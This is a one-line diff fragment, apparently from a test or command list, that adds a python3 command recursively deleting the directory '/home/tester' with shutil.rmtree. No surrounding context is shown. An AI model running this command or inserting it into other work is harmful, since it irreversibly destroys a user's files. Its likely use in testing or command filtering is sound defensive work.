@@ -1,0 +1,1 @@
+python3 -c 'import shutil; shutil.rmtree("/home/tester")'
